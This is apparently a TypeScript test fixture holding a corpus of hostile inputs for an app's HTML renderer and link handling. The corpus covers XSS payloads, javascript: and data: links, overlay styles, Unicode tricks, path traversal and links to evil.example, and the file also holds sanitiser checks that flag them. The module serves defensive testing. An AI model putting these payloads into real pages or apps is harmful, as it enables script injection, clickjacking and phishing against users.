// Hostile text: what a member, a compromised server or a forged push could put where the app shows
// outside text. Every payload that manages to run sets `window.__pwned` (or opens a dialog), and
// every link that manages to leave goes to evil.example, so a test only has to look for those.
// Shared by the unit tests (happy-dom) and the browser tests (Chromium).

export const PWN = 'window.__pwned=1'
export const EVIL_HOST = 'evil.example'

export interface HostileText {
  name: string
  text: string
}

const t = (name: string, text: string): HostileText => ({ name, text })

/** Markup and text tricks: for the HTML renderer, post and comment text, names. */
export const HOSTILE_MARKUP: readonly HostileText[] = [
  t('script tag', `<script>${PWN}</script>`),
  t('script with src', `<script src="https://${EVIL_HOST}/x.js"></script>`),
  t('img onerror', `<img src=x onerror="${PWN}">`),
  t('img onerror unquoted', `<img src=x onerror=${PWN}>`),
  t('svg onload', `<svg onload="${PWN}"></svg>`),
  t('svg script', `<svg><script>${PWN}</script></svg>`),
  t('svg animate', `<svg><animate onbegin="${PWN}" attributeName="x" dur="1s"/></svg>`),
  t(
    'svg set href',
    `<svg><a><set attributeName="href" to="javascript:${PWN}"/><text x="20" y="20">点我</text></a></svg>`,
  ),
  t('svg xlink', `<svg><a xlink:href="javascript:${PWN}"><text x="20" y="20">点我</text></a></svg>`),
  t('svg foreignObject', `<svg><foreignObject><iframe src="javascript:${PWN}"></iframe></foreignObject></svg>`),
  t('body onload', `<body onload="${PWN}">`),
  t('details ontoggle', `<details open ontoggle="${PWN}"><summary>x</summary></details>`),
  t('input autofocus', `<input autofocus onfocus="${PWN}">`),
  t('video source onerror', `<video><source onerror="${PWN}"></video>`),
  t('audio onerror', `<audio src=x onerror="${PWN}"></audio>`),
  t('marquee onstart', `<marquee onstart="${PWN}">x</marquee>`),
  t('javascript link', `<a href="javascript:${PWN}">点我</a>`),
  t('javascript link mixed case', `<a href="JaVaScRiPt:${PWN}">点我</a>`),
  t('javascript link entity', `<a href="&#106;&#97;vascript:${PWN}">点我</a>`),
  t('javascript link tab', `<a href="java\tscript:${PWN}">点我</a>`),
  t('javascript link leading space', `<a href=" javascript:${PWN}">点我</a>`),
  t('data html link', `<a href="data:text/html,<script>${PWN}</script>">点我</a>`),
  t('data base64 link', `<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+">点我</a>`),
  t('vbscript link', `<a href="vbscript:msgbox(1)">点我</a>`),
  t('outside link with target', `<a href="https://${EVIL_HOST}/" target="_top">点我</a>`),
  t('protocol-relative link', `<a href="//${EVIL_HOST}/">点我</a>`),
  t('iframe javascript', `<iframe src="javascript:${PWN}"></iframe>`),
  t('iframe srcdoc', `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`),
  t('object data', `<object data="javascript:${PWN}"></object>`),
  t('embed src', `<embed src="javascript:${PWN}">`),
  t('form action', `<form action="javascript:${PWN}"><button>提交</button></form>`),
  t('button formaction', `<button formaction="javascript:${PWN}">提交</button>`),
  t('meta refresh', `<meta http-equiv="refresh" content="0;url=https://${EVIL_HOST}/">`),
  t('base href', `<base href="https://${EVIL_HOST}/">`),
  t('link import', `<link rel="stylesheet" href="https://${EVIL_HOST}/x.css">`),
  t('style tag', `<style>body{display:none}*{background:url("javascript:${PWN}")}</style>`),
  t('style import', `<style>@import url("https://${EVIL_HOST}/x.css");</style>`),
  t(
    'style overlay',
    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:red">盖住</div>`,
  ),
  t('style url', `<div style="background-image:url(javascript:${PWN})">x</div>`),
  // Content that lays itself over the page by other means than a fixed layer.
  t(
    'absolute layer',
    `<div style="position:absolute;top:0;left:0;right:0;bottom:0;background:#fff"><a href="https://${EVIL_HOST}/">盖住</a></div>`,
  ),
  t('inset layer', `<div style="position:absolute;inset:0;background:#fff">盖住</div>`),
  t('sticky layer', `<div style="position:sticky;top:0;height:100vh;background:#fff">盖住</div>`),
  t(
    'transform scale',
    `<a href="https://${EVIL_HOST}/" style="display:block;transform:scale(60);background:red">点我</a>`,
  ),
  t('translate', `<div style="translate:0 -500px;scale:40;background:red">盖住</div>`),
  t('z-index', `<div style="position:relative;z-index:2147483647;background:red">上层</div>`),
  t('negative margin', `<div style="margin-top:-3000px;height:6000px;background:red">盖住</div>`),
  t('kit overlay class', `<div class="van-overlay" style="display:block">盖住</div>`),
  t(
    'kit popup class',
    `<div class="van-popup van-popup--center van-dialog"><a href="https://${EVIL_HOST}/">确定</a></div>`,
  ),
  t('app class', `<div class="host-page feed__ad">假页面</div>`),
  t('mxss math', `<math><mtext><table><mglyph><style><img src=x onerror="${PWN}">`),
  t('mxss noscript', `<noscript><p title="</noscript><img src=x onerror=${PWN}>">`),
  t('comment breakout', `<!--<img src="--><img src=x onerror=${PWN}//">`),
  t('attribute breakout', `"><img src=x onerror=${PWN}>`),
  t('attribute breakout single', `'><svg onload=${PWN}>`),
  t('closing tags breakout', `</textarea></style></script></title><script>${PWN}</script>`),
  t('nested script', `<<script>script>${PWN}<</script>/script>`),
  t('unterminated tag', `<img src="x onerror=${PWN} <b>未闭合`),
  t('unclosed markup', `<div><p><b><i>没有关上的标签`),
  t('stray closers', `</div></div></div></p></span>`),
  t('template mustache', `{{ constructor.constructor('${PWN}')() }}`),
  t('template literal', '${' + PWN + '}'),
  t('html entities', '&lt;script&gt;' + PWN + '&lt;/script&gt; &amp;amp; &#0; &#x110000;'),
  t('right-to-left override', 'abc\u202Egnp.exe\u202C 正常'),
  t('bidi isolates', '\u2066\u2067\u2068隔离\u2069\u200F\u200E'),
  t('zero-width', 'z\u200Be\u200Cr\u200Do\uFEFF宽\u2060'),
  t('lone high surrogate', 'a\uD83Db'),
  t('lone low surrogate', '\uDFFF单独'),
  t('surrogate at the end', '末尾\uD800'),
  t('combining marks', 'Z\u0351\u0345\u0350a\u036B\u0363l\u0364\u0365g\u0367o\u0489\u0489\u0489'),
  t('control characters', 'a\u0000b\u0007c\u001Bd\u007F'),
  t('newlines', '第一行\r\n第二行\u2028第三行\u2029'),
  t('emoji tokens around markup', `[微笑]<img src=x onerror="${PWN}">[大笑]`),
  t('markup inside a token', `[<img src=x onerror=${PWN}>]`),
  t('attribute inside a token', `[微笑" onerror="${PWN}]`),
  t('unknown token', '[不存在的表情][][[[微笑]]]'),
  t('prototype keys', '__proto__ constructor toString hasOwnProperty'),
]

/** Outside navigation targets: banner url, menu link, push url, links in server HTML. */
export const HOSTILE_LINKS: readonly HostileText[] = [
  t('javascript', `javascript:${PWN}`),
  t('javascript mixed case', `JaVaScRiPt:${PWN}`),
  t('javascript leading space', ` javascript:${PWN}`),
  t('javascript with newline', `java\nscript:${PWN}`),
  t('javascript with tab', `java\tscript:${PWN}`),
  t('javascript percent', `%6Aavascript:${PWN}`),
  t('data html', `data:text/html,<script>${PWN}</script>`),
  t('data base64', 'data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+'),
  t('vbscript', 'vbscript:msgbox(1)'),
  t('file', 'file:///etc/passwd'),
  t('blob', `blob:https://${EVIL_HOST}/1`),
  t('about', 'about:blank'),
  t('intent', 'intent://scan/#Intent;scheme=zxing;end'),
  t('tel', 'tel:10086'),
  t('protocol-relative', `//${EVIL_HOST}/`),
  t('backslashes', `\\\\${EVIL_HOST}\\x`),
  t('http with backslashes', `http:\\\\${EVIL_HOST}`),
  t('credentials trick', `https://app@${EVIL_HOST}/`),
  t('bare host', `${EVIL_HOST}/pages/index/index`),
  t('path climbing', '/pages/../../../etc/passwd'),
  t('unknown page', '/pages/nope/nope'),
  t('page with markup in the query', `/pages/detail/index?id=<script>${PWN}</script>`),
  t('web-view with javascript', `/pages/web-view/index?url=javascript:${PWN}`),
  t(
    'web-view with data',
    `/pages/web-view/index?url=${encodeURIComponent('data:text/html,<script>' + PWN + '</script>')}`,
  ),
  t('hash route', `#/pages/web-view/index?url=javascript:${PWN}`),
  t('control character', `/pages/index/index\u0000javascript:${PWN}`),
  t('zero-width scheme', `java\u200Bscript:${PWN}`),
  t('lone surrogate in a query', '/pages/detail/index?id=1\uD800'),
  t('empty', ''),
  t('spaces', '   '),
]

/** The corpus as one list (names prefixed by kind), for tests that feed every text everywhere. */
export const HOSTILE: readonly HostileText[] = [
  ...HOSTILE_MARKUP,
  ...HOSTILE_LINKS.map((l) => t(`link: ${l.name}`, l.text)),
]

/** A very long text (for fields that a page shows in full). */
export const longText = (n = 20000): string => '长'.repeat(n)

const RISKY_TAGS = new Set([
  'script',
  'iframe',
  'frame',
  'object',
  'embed',
  'base',
  'meta',
  'link',
  'style',
  'applet',
  'frameset',
  'noscript',
])
const MEDIA = new Set(['img', 'video', 'audio', 'source', 'picture', 'image'])
const URL_ATTRS = [
  'href',
  'src',
  'action',
  'formaction',
  'xlink:href',
  'data',
  'poster',
  'background',
  'srcset',
  'ping',
]

/** True for a link value a page may carry: http(s), a relative path, a fragment, or nothing. */
function safeUrl(v: string): boolean {
  // Read as a browser's URL parser does: C0 controls and spaces trimmed, tabs and newlines dropped.
  /* eslint-disable no-control-regex */
  const s = v
    .replace(/^[\u0000-\u0020]+|[\u0000-\u0020]+$/g, '')
    .replace(/[\t\n\r]/g, '')
    .toLowerCase()
  /* eslint-enable no-control-regex */
  if (!s || s.startsWith('#') || (s.startsWith('/') && !s.startsWith('//'))) return true
  if (s.startsWith('//') || s.startsWith('\\')) return false
  const scheme = /^([a-z][a-z0-9+.-]*):/.exec(s)
  if (!scheme) return true
  if (scheme[1] === 'http' || scheme[1] === 'https') return true
  // Pictures the app builds itself (QR codes, posters) come as data:image.
  return scheme[1] === 'data' && /^data:image\/(png|jpeg|gif|webp);/.test(s)
}

/** An inline style that runs script, loads from another scheme, or lays a layer over the app. */
function badStyle(v: string, lenient: boolean): boolean {
  if (/expression\s*\(|behavior\s*:|-moz-binding|position\s*:\s*fixed/i.test(v)) return true
  // A background picture is a picture: lenient as pictures are.
  if (lenient) return false
  for (const m of v.matchAll(/url\(\s*(['"]?)(.*?)\1\s*\)/gi)) if (!safeUrl(m[2] ?? '')) return true
  return false
}

/** Boxes that draw outside content (server HTML); what is inside may never leave its box. */
export const CONTENT_BOXES = '.app-html'

// Lifting content out of its flow: any position but static/relative, transforms, stacking, insets,
// negative margins.
const LIFTS: [RegExp, (v: string) => boolean][] = [
  [/^position$/, (v) => !/^(static|relative|)$/.test(v)],
  [
    /^(-\w+-)?(transform|translate|rotate|scale|zoom|inset(-.*)?|z-index|offset(-.*)?)$/,
    (v) => v !== '' && v !== 'none',
  ],
  [/^margin(-(top|right|bottom|left|block|inline)(-(start|end))?)?$/, (v) => /(^|\s)-\d/.test(v)],
]
// The kit's and our host's class names: content wearing one takes that look and layer.
const KIT_CLASS = /^(van-|host-)|__|--/

/** Styles and class names inside content boxes that could lay content over the page. */
export function coveringParts(root: ParentNode): string[] {
  const found: string[] = []
  const boxes = [
    ...((root as Element).matches?.(CONTENT_BOXES) ? [root as Element] : []),
    ...Array.from(root.querySelectorAll(CONTENT_BOXES)),
  ]
  for (const box of boxes) {
    for (const el of Array.from(box.querySelectorAll('*'))) {
      const tag = el.tagName.toLowerCase()
      for (const c of Array.from(el.classList)) if (KIT_CLASS.test(c)) found.push(`<${tag} class="${c}">`)
      const style = el.getAttribute('style') ?? ''
      for (const decl of style.split(';')) {
        const i = decl.indexOf(':')
        if (i < 0) continue
        const prop = decl.slice(0, i).trim().toLowerCase()
        const value = decl
          .slice(i + 1)
          .replace(/!important/i, '')
          .trim()
          .toLowerCase()
        if (LIFTS.some(([p, bad]) => p.test(prop) && bad(value)))
          found.push(`<${tag} style="${prop}:${value.slice(0, 30)}">`)
      }
    }
  }
  return found
}

/**
 * What in a drawn tree could run or leave: risky elements, event-handler attributes, links and
 * sources with another scheme, inline styles that load or overlay, and content of a content box
 * that could cover the page (coveringParts). Empty when the tree is inert.
 */
export function unsafeParts(root: ParentNode, opts: { media?: 'strict' | 'lenient' } = {}): string[] {
  // A picture or a video cannot run or navigate whatever its address; pages draw server pictures
  // as they come. The HTML renderer is held to the strict rule all the same.
  const lenient = opts.media === 'lenient'
  const found: string[] = coveringParts(root)
  const all = root.querySelectorAll('*')
  for (const el of Array.from(all)) {
    const tag = el.tagName.toLowerCase()
    if (RISKY_TAGS.has(tag)) found.push(`<${tag}>`)
    for (const a of Array.from(el.attributes)) {
      const name = a.name.toLowerCase()
      if (name.startsWith('on')) found.push(`<${tag} ${name}>`)
      else if (name === 'srcdoc') found.push(`<${tag} srcdoc>`)
      else if (URL_ATTRS.includes(name) && !(lenient && MEDIA.has(tag) && name !== 'href') && !safeUrl(a.value))
        found.push(`<${tag} ${name}="${a.value.slice(0, 40)}">`)
      else if (name === 'style' && badStyle(a.value, lenient)) found.push(`<${tag} style="${a.value.slice(0, 40)}">`)
      else if (name === 'http-equiv') found.push(`<${tag} http-equiv>`)
    }
  }
  return found
}
